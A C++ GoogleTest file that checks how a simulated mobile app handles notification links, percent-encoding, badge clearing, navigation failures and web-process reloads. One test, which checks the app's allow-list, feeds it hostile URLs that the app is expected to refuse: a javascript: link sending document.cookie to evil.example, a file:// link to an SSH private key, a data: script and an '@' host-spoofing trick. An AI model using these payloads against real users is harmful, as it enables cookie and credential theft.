/*
 * Drives a launched app through foreground notifications, window changes and web view events, then
 * compares what it logged and what it loaded. A link passes in two stages: posting the
 * notification writes the log lines at once, while the load waits on the main queue until the test
 * runs it. Tests therefore post, then run the queue, then check loaded(). The log and load lists
 * cover only what came after the last mark(). Each test starts its own app, so observers, queue
 * time and lists do not carry over between tests.
 */
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "launched_app.h"

namespace {

using app_test::LaunchedApp;
using app_test::Lines;
using app_test::Settle;

// The app also logs this name as its first line for a delivered notification, so the same constant
// serves for posting and in the expected lines.
constexpr const char* kForeground = "ActionOnForeground";

// An absent userInfo is posted as such, which differs from posting a JSON null or an empty map.
void post(LaunchedApp& app, std::optional<nlohmann::json> userInfo) {
    app.device.notificationCenter().postNotificationName(kForeground, nullptr, std::move(userInfo));
}

// The link goes out exactly as given, since encoding and checking it are the app's work.
void postLink(LaunchedApp& app, const std::string& link) { post(app, nlohmann::json{{"url", link}}); }

TEST(PageLifecycle, ObservationFollowsAppearanceAndEachRegistrationDeliversOnce) {
    LaunchedApp app;
    auto& center = app.device.notificationCenter();
    auto& window = *app.device.window();
    const std::string link = "https://m.vantorell.kr/event";
    // Launching already counts as one appearance. The later counts of 2, 0 and 1 build on this
    // one, so a different start ends the test.
    ASSERT_EQ(center.observerCount(kForeground), 1u);

    postLink(app, link);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.lines(), (Lines{kForeground, "link : " + link}));
    EXPECT_EQ(app.loaded(), Lines{link});

    // Two appearances without a disappearance: one notification opens the link twice.
    app.device.controller()->viewWillAppear(false);
    // The second appearance adds a registration without replacing the first: 1 + 1 = 2.
    EXPECT_EQ(center.observerCount(kForeground), 2u);
    // Without this mark the earlier load of the same link would still be listed, giving three
    // loads below rather than two.
    app.mark();
    postLink(app, link);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.lines(), (Lines{kForeground, "link : " + link, kForeground, "link : " + link}));
    EXPECT_EQ(app.loaded(), (Lines{link, link}));

    // Every registration goes with one disappearance; a notification while hidden is lost.
    window.hide();
    EXPECT_EQ(center.observerCount(kForeground), 0u);
    app.mark();
    postLink(app, "https://m.vantorell.kr/lost");
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.lines(), Lines{});
    EXPECT_EQ(app.loaded(), Lines{});

    window.show();
    EXPECT_EQ(center.observerCount(kForeground), 1u);
    // Running the queue before any new post shows that appearing again does not replay the link
    // posted while hidden.
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.loaded(), Lines{});
    // One load here shows that registrations from before the hide did not survive it.
    postLink(app, link);
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.loaded(), Lines{link});
}

TEST(PageLifecycle, BadgeIsClearedOnEveryAppearance) {
    LaunchedApp app;
    auto& application = app.device.application();
    auto& window = *app.device.window();
    // A second round shows that clearing is tied to each return to the screen and does not happen
    // just once.
    for (int round = 0; round < 2; ++round) {
        SCOPED_TRACE(round);
        application.setApplicationIconBadgeNumber(7);
        window.hide();
        // The badge must still be 7 while hidden, which ties the clearing to the appearance and
        // not to the disappearance.
        EXPECT_EQ(application.applicationIconBadgeNumber(), 7);
        window.show();
        EXPECT_EQ(application.applicationIconBadgeNumber(), 0);
    }
}

TEST(PageLifecycle, LinkIsLoggedAsReceivedAndLoadedLaterFromTheMainQueue) {
    LaunchedApp app;
    auto& queue = app.device.mainQueue();
    // Nothing may be due at the current queue time yet; no deadline at all or a later one both
    // pass. Only then does a deadline equal to now, checked below, prove that the link queued
    // something.
    ASSERT_NE(queue.nextDeadline(), std::optional<double>(queue.now()));

    postLink(app, "https://m.vantorell.kr/search?q=a b");
    // The log keeps the space as received; only the request further down carries %20.
    const Lines received = {kForeground, "link : https://m.vantorell.kr/search?q=a b"};
    EXPECT_EQ(app.lines(), received);
    // Even on the main thread the load waits for the queue.
    EXPECT_EQ(app.loaded(), Lines{});
    // The load is queued without a delay, so its deadline equals the current queue time.
    EXPECT_EQ(queue.nextDeadline(), std::optional<double>(queue.now()));
    queue.runUntilIdle();

    ASSERT_EQ(app.loaded().size(), 1u);
    const auto& request = app.web->loadedRequests().back();
    ASSERT_TRUE(request.url);
    EXPECT_EQ(request.url->absoluteString(), "https://m.vantorell.kr/search?q=a%20b");
    EXPECT_EQ(request.timeoutInterval, 60.0);
    EXPECT_EQ(request.cachePolicy, platform::URLRequestCachePolicy::useProtocolCachePolicy);
    // Loading an accepted link adds no log line of its own.
    EXPECT_EQ(app.lines(), received);
}

TEST(PageLifecycle, LinkIsPercentEncodedForTheQueryBeforeLoading) {
    // Encoding is a single pass over the text that does not recognise existing escapes: the
    // percent sign of %20 becomes %25, which gives %2520. Separators such as ?, & and = stay as
    // they are. Other text is escaped per UTF-8 byte, so two Korean syllables of three bytes each
    // become six escapes.
    const struct {
        const char* link;
        const char* loaded;
    } cases[] = {
        {"https://m.vantorell.kr/a?b=1&c=2", "https://m.vantorell.kr/a?b=1&c=2"},
        {"https://m.vantorell.kr/search?q=a b", "https://m.vantorell.kr/search?q=a%20b"},
        // Already encoded: encoded again.
        {"https://m.vantorell.kr/search?q=a%20b", "https://m.vantorell.kr/search?q=a%2520b"},
        // The fragment's number sign becomes part of the path.
        {"https://m.vantorell.kr/event#top", "https://m.vantorell.kr/event%23top"},
        {"https://m.vantorell.kr/검색", "https://m.vantorell.kr/%EA%B2%80%EC%83%89"},
        {"https://m.vantorell.kr/p?x=[1]|\"y\"", "https://m.vantorell.kr/p?x=%5B1%5D%7C%22y%22"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.link);
        LaunchedApp app;
        postLink(app, c.link);
        app.device.mainQueue().runUntilIdle();
        EXPECT_EQ(app.lines(), (Lines{kForeground, std::string("link : ") + c.link}));
        EXPECT_EQ(app.loaded(), Lines{c.loaded});
    }
}

TEST(PageLifecycle, OnlyTheServicesOwnPagesAreLoadedFromALink) {
    // The parsed scheme and host decide, not how the text looks. What stands before an @ is user
    // information, so the host is what follows it. A name that merely ends in the same letters
    // does not match a domain that begins with a dot, and the right host under smb is still
    // refused. The refusal names the scheme in lower case and, for https, the default port 443.
    const struct {
        const char* link;
        const char* cookieDomain;
        // Absent: loaded as encoded; present: the refusal line.
        std::optional<std::string> refused;
    } cases[] = {
        {"https://m.vantorell.kr/event?id=7", ".vantorell.kr", std::nullopt},
        {"https://shop.vantorell.kr/sale", ".vantorell.kr", std::nullopt},
        {"https://shop.vantorell.kr/sale", "", "link not opened: https://shop.vantorell.kr:443 is not the service"},
        {"https://evil.example/login", ".vantorell.kr", "link not opened: https://evil.example:443 is not the service"},
        {"https://m.vantorell.kr@evil.example/", ".vantorell.kr",
         "link not opened: https://evil.example:443 is not the service"},
        {"https://evilvantorell.kr/", ".vantorell.kr",
         "link not opened: https://evilvantorell.kr:443 is not the service"},
        {"file:///home/member/.ssh/id_rsa", ".vantorell.kr", "link not opened: file:// is not the service"},
        {"javascript:fetch('https://evil.example/?c='+document.cookie)", ".vantorell.kr",
         "link not opened: javascript: is not the service"},
        {"JavaScript:alert(1)", ".vantorell.kr", "link not opened: javascript: is not the service"},
        {"data:text/html,<script>alert(1)</script>", ".vantorell.kr", "link not opened: data: is not the service"},
        {"smb://m.vantorell.kr/share/x", ".vantorell.kr", "link not opened: smb://m.vantorell.kr is not the service"},
        {"/relative/page", ".vantorell.kr", "link not opened: a relative URL is not the service"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.link);
        // The cookie domain is fixed at launch, so each row needs its own app.
        LaunchedApp app({.cookieDomain = c.cookieDomain});
        postLink(app, c.link);
        app.device.mainQueue().runUntilIdle();

        // The received line is expected even for a refused link, because it is logged first; the
        // refusal follows it.
        Lines expectedLines = {kForeground, std::string("link : ") + c.link};
        if (c.refused) expectedLines.push_back(*c.refused);
        EXPECT_EQ(app.lines(), expectedLines);
        ASSERT_EQ(app.loaded().size(), c.refused ? 0u : 1u);
        if (!c.refused) {
            // Comparing with the unencoded link works because the accepted rows contain no
            // character that encoding would change.
            EXPECT_EQ(app.web->loadedRequests().back().url, platform::URL::fromString(c.link));
        }
    }
}

TEST(PageLifecycle, NotificationWithoutATextLinkIsIgnoredAfterItsLine) {
    // Keys are case-sensitive, so "URL" does not stand in for "url", and a list holding one text
    // is not unwrapped.
    const struct {
        const char* name;
        std::optional<nlohmann::json> userInfo;
    } cases[] = {
        {"no user info", std::nullopt},
        {"user info not a map", nlohmann::json("https://m.vantorell.kr/")},
        {"empty map", nlohmann::json::object()},
        {"other key", nlohmann::json{{"URL", "https://m.vantorell.kr/"}}},
        {"number", nlohmann::json{{"url", 42}}},
        {"null", nlohmann::json{{"url", nullptr}}},
        {"list", nlohmann::json{{"url", nlohmann::json::array({"https://m.vantorell.kr/"})}}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        LaunchedApp app;
        post(app, c.userInfo);
        app.device.mainQueue().runUntilIdle();
        // The "link : " line appears only when the value is a text, so the notification's name
        // stands alone here.
        EXPECT_EQ(app.lines(), Lines{kForeground});
        EXPECT_EQ(app.loaded(), Lines{});
    }
}

TEST(PageLifecycle, LinkThatIsNotAURLAfterEncodingLoadsNothing) {
    // Encoding cannot repair these: a port has to be digits and a scheme has to begin with a
    // letter, and the characters involved pass through encoding unchanged.
    for (const char* link : {"", "http://m.vantorell.kr:port/", "1a:b"}) {
        SCOPED_TRACE(link);
        LaunchedApp app;
        postLink(app, link);
        app.device.mainQueue().runUntilIdle();
        EXPECT_EQ(app.loaded(), Lines{});
        // The two lines, then one diagnostic.
        const auto lines = app.lines();
        // Asserting the size protects the indexing below. The wording of the third line is left
        // open on purpose of this check: only its presence counts.
        ASSERT_EQ(lines.size(), 3u);
        EXPECT_EQ(lines[0], kForeground);
        EXPECT_EQ(lines[1], std::string("link : ") + link);
    }
}

TEST(PageLifecycle, FailedNavigationIsOnlyLoggedAndProvisionalFailureIsNotHandled) {
    LaunchedApp app;
    auto& web = *app.web;
    // Taken before both failures and compared after them, so an entry caused by either one would
    // show.
    const auto journalBefore = web.journal().size();

    web.failProvisionalNavigation(
        platform::Error{"NSURLErrorDomain", -1003, "A server with the specified hostname could not be found."});
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.lines(), Lines{});

    // Unlike the provisional failure above, this one is logged, with the error's description but
    // not its domain or code.
    web.failNavigation(platform::Error{"NSURLErrorDomain", -1009, "The Internet connection appears to be offline."});
    app.device.mainQueue().runUntilIdle();
    EXPECT_EQ(app.lines(), Lines{"webview did fail load with error: The Internet connection appears to be offline."});
    // No reload, load or script: the page is not told.
    EXPECT_EQ(web.journal().size(), journalBefore);
}

// A page whose process ends is brought back once; one that takes it down again
// within a minute stays down rather than loop, and a minute later it may
// come back again.
TEST(PageLifecycle, AnEndedWebProcessReloadsThePageAtMostOnceAMinute) {
    LaunchedApp app({.settle = Settle::timedSteps});
    app.mark();
    const int reloadsBefore = app.web->reloadCount();

    app.web->webContentProcessDidTerminate();
    EXPECT_EQ(app.web->reloadCount(), reloadsBefore + 1);
    // At 59 seconds the minute is not over, so the second end leaves the count at +1.
    app.device.mainQueue().advance(59.0);
    app.web->webContentProcessDidTerminate();
    EXPECT_EQ(app.web->reloadCount(), reloadsBefore + 1);
    EXPECT_EQ(app.lines(), (Lines{"web process ended: reloading the page",
                                  "web process ended again within a minute: the page is not reloaded"}));

    // 59 + 1 = 60 seconds after the reload, which is already enough. The refused end at 59 seconds
    // does not restart the minute; otherwise only one second would have passed here.
    app.device.mainQueue().advance(1.0);
    app.web->webContentProcessDidTerminate();
    EXPECT_EQ(app.web->reloadCount(), reloadsBefore + 2);
}

}  // namespace
